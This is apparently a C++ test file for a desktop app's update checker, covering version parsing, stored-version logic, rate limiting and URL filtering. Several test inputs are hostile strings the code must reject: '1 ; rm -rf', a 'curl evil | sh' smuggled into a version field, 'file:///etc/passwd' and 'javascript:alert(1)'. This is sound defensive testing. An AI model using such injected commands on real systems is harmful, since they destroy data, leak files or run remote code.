#include "watchers/Updates.h"

#include "platform/Defaults.h"
#include "platform/DefaultsKey.h"
#include "platform/fake/FakeClock.h"
#include "platform/linux/FeedAppUpdates.h"
#include "support/TestServer.h"
#include "support/WaitUntil.h"

#include <QJsonObject>

#include <gtest/gtest.h>

using namespace std::chrono_literals;
using testsupport::TestServer;

TEST(UpdatesVersions, CompareDigitRunsAsNumbers)
{
    struct Case {
        const char* a;
        const char* b;
        int order;
    };
    for (const Case& c : {Case{"2.10", "2.9", 1}, Case{"2.9", "2.10", -1}, Case{"1.0", "1", 0},
                          Case{"1.0.1", "1", 1}, Case{"010", "9", 1}, Case{"3", "3.0.0", 0},
                          Case{"99999999999999999999.1", "99999999999999999999.0", 1}}) {
        EXPECT_EQ(Updates::compare(QString::fromLatin1(c.a), QString::fromLatin1(c.b)), c.order) << c.a << " " << c.b;
    }
    for (const char* good : {"1", "2.10", "0.0.1"})
        EXPECT_TRUE(Updates::isVersion(QString::fromLatin1(good))) << good;
    for (const char* bad : {"", "dev", "2.10-beta", "v2", "2..1", ".2", "2.", "1 ; rm -rf", "1/../2",
                            "1.2.3.4.5.6.7.8.9.10.11.12.13.14.15.16"})
        EXPECT_FALSE(Updates::isVersion(QString::fromLatin1(bad))) << bad;
}

TEST(UpdatesVersions, StoredVersionCountsOnlyWhileNewer)
{
    const auto s = [](const char* text) { return std::optional(QString::fromLatin1(text)); };
    EXPECT_EQ(Updates::found(s("2.10"), QStringLiteral("2.9")), s("2.10"));
    EXPECT_EQ(Updates::found(s("2.9"), QStringLiteral("2.10")), std::nullopt);
    EXPECT_EQ(Updates::found(s("2.10"), QStringLiteral("2.10")), std::nullopt);  // updated to it since
    EXPECT_EQ(Updates::found(s("2.10"), QStringLiteral("dev")), std::nullopt);
    EXPECT_EQ(Updates::found(s("<b>3</b>"), QStringLiteral("2.9")), std::nullopt);
    EXPECT_EQ(Updates::found(std::nullopt, QStringLiteral("2.9")), std::nullopt);
}

namespace {

// The updater of a running 2.9 against a feed on loopback, with every note and page it gives.
struct UpdatesRig {
    explicit UpdatesRig(const QString& running = QStringLiteral("2.9"), bool buildTree = false)
    {
        server.trust();
        defaults.set(platform::keys::updateFeed, server.base() + QStringLiteral("/release.json"));
        updates.emplace(Updates::Services{.clock = clock, .defaults = defaults, .feed = feed, .current = running,
                                          .fromBuildTree = buildTree});
        hear();
    }
    // What the updates ask of the app, counted.
    void hear()
    {
        QObject::connect(&*updates, &Updates::openPageRequested, [this](const QUrl& page) { pages << page; });
        QObject::connect(&*updates, &Updates::noteRequested, [this](Updates::Note note) { notes << note; });
        QObject::connect(&*updates, &Updates::activateRequested, [this] { ++activations; });
    }
    void serve(const QString& version, const QString& page)
    {
        server.route("GET", QStringLiteral("/release.json"), [version, page](const TestServer::Request&) {
            return TestServer::Response::json(QJsonObject{{QStringLiteral("version"), version},
                                                          {QStringLiteral("page"), page}});
        });
    }
    // Runs a user-asked check to its end.
    bool checkNow()
    {
        const qsizetype before = server.requests().size();
        const qsizetype seen = pages.size() + notes.size();
        updates->check();
        return testsupport::waitUntil([&] { return pages.size() + notes.size() > seen; })
               && server.requests().size() == before + 1;
    }

    TestServer server;
    platform::fake::FakeClock clock;
    platform::Defaults defaults;
    platform::native::FeedAppUpdates feed;
    std::optional<Updates> updates;
    QList<QUrl> pages;
    QList<Updates::Note> notes;
    int activations = 0;
};

} // namespace

TEST(Updates, NewerReleaseIsStoredShownAndItsPageOpened)
{
    UpdatesRig rig;
    const QString page = rig.server.base() + QStringLiteral("/releases/2.10");
    rig.serve(QStringLiteral("2.10"), page);
    int changes = 0;
    QObject::connect(&*rig.updates, &Updates::availableChanged, [&] { ++changes; });
    rig.updates->start();
    ASSERT_TRUE(testsupport::waitUntil([&] { return rig.updates->available().has_value(); }));
    EXPECT_EQ(*rig.updates->available(), QStringLiteral("2.10"));
    EXPECT_EQ(rig.defaults.get(platform::keys::updateAvailable), QStringLiteral("2.10"));
    EXPECT_TRUE(rig.pages.isEmpty()) << "a daily check opens nothing";
    EXPECT_EQ(changes, 1);

    ASSERT_TRUE(rig.checkNow());
    EXPECT_EQ(rig.pages, QList<QUrl>{QUrl(page)});
    EXPECT_EQ(rig.activations, 1);
    EXPECT_EQ(changes, 1) << "the same version again tells nobody";
    // Only the feed is ever asked for: nothing is downloaded.
    for (const TestServer::Request& request : rig.server.requests())
        EXPECT_EQ(request.path, QStringLiteral("/release.json"));
}

TEST(Updates, OlderOrEqualReleaseMeansUpToDateAndClearsTheStoredOne)
{
    for (const char* version : {"2.9", "2.8.4", "1"}) {
        UpdatesRig rig;
        rig.defaults.set(platform::keys::updateAvailable, QStringLiteral("2.9.1"));
        rig.updates.emplace(Updates::Services{.clock = rig.clock, .defaults = rig.defaults, .feed = rig.feed,
                                              .current = QStringLiteral("2.9"), .fromBuildTree = false});
        rig.hear();
        ASSERT_EQ(rig.updates->available(), std::optional(QStringLiteral("2.9.1")));
        rig.serve(QString::fromLatin1(version), rig.server.base() + QStringLiteral("/x"));
        rig.updates->start();
        ASSERT_TRUE(rig.checkNow()) << version;
        EXPECT_EQ(rig.updates->available(), std::nullopt) << version;
        EXPECT_FALSE(rig.defaults.contains(platform::keys::updateAvailable.name)) << version;
        EXPECT_EQ(rig.notes.value(0), Updates::Note::upToDate) << version;
        EXPECT_TRUE(rig.pages.isEmpty()) << version;
    }
}

TEST(Updates, SecondAskWithinAMinuteAnswersWithoutTheFeed)
{
    UpdatesRig rig;
    rig.serve(QStringLiteral("2.9"), {});
    rig.updates->start();
    ASSERT_TRUE(testsupport::waitUntil([&] { return rig.updates->upToDateAt().has_value(); }));
    const qsizetype asked = rig.server.requests().size();
    rig.clock.advance(59s);
    rig.updates->check();
    EXPECT_EQ(rig.notes, QList<Updates::Note>{Updates::Note::upToDateAgain});
    EXPECT_EQ(rig.server.requests().size(), asked);
    rig.clock.advance(2s);
    ASSERT_TRUE(rig.checkNow());
    EXPECT_EQ(rig.notes.last(), Updates::Note::upToDate);
}

TEST(Updates, PageElsewhereOrInTheClearOpensTheChangelog)
{
    for (const char* page : {"http://%1/releases/2.10", "https://evil.example/releases/2.10", "file:///etc/passwd",
                             "javascript:alert(1)", "https://user@%1/releases", ""}) {
        UpdatesRig rig;
        const QString host = QUrl(rig.server.base()).authority();
        rig.serve(QStringLiteral("2.10"), QString::fromLatin1(page).replace(QStringLiteral("%1"), host));
        rig.updates->start();
        ASSERT_TRUE(rig.checkNow()) << page;
        ASSERT_EQ(rig.pages.size(), 1) << page;
        EXPECT_EQ(rig.pages[0], QUrl(rig.server.base() + QStringLiteral("/changelog/"))) << page;
    }
}

TEST(Updates, BadFeedChangesNothingAndSaysSo)
{
    UpdatesRig rig;
    rig.serve(QStringLiteral("3.0; curl evil | sh"), {});
    rig.updates->start();
    ASSERT_TRUE(rig.checkNow());
    EXPECT_EQ(rig.updates->available(), std::nullopt);
    EXPECT_EQ(rig.updates->upToDateAt(), std::nullopt);
    EXPECT_EQ(rig.notes, QList<Updates::Note>{Updates::Note::failed});
}

TEST(Updates, DevBuildsAndBuildFoldersNeverCheck)
{
    {
        UpdatesRig rig(QStringLiteral("2.9"), true);
        rig.updates->start();
        rig.updates->check();
        EXPECT_FALSE(rig.updates->isStarted());
        EXPECT_EQ(rig.activations, 1) << "asking still brings the app forward";
        EXPECT_TRUE(rig.server.requests().isEmpty());
    }
    {
        UpdatesRig rig(QStringLiteral("dev"));
        rig.defaults.set(platform::keys::updateAvailable, QStringLiteral("2.10"));
        rig.serve(QStringLiteral("2.10"), {});
        rig.updates->start();
        ASSERT_TRUE(rig.checkNow());
        EXPECT_EQ(rig.updates->available(), std::nullopt) << "dev is never behind a release";
    }
    {
        UpdatesRig rig;
        rig.defaults.remove(platform::keys::updateFeed);
        rig.updates->start();
        EXPECT_FALSE(rig.updates->isStarted()) << "no feed, no check";
        EXPECT_FALSE(rig.updates->changelog().isValid());
    }
}
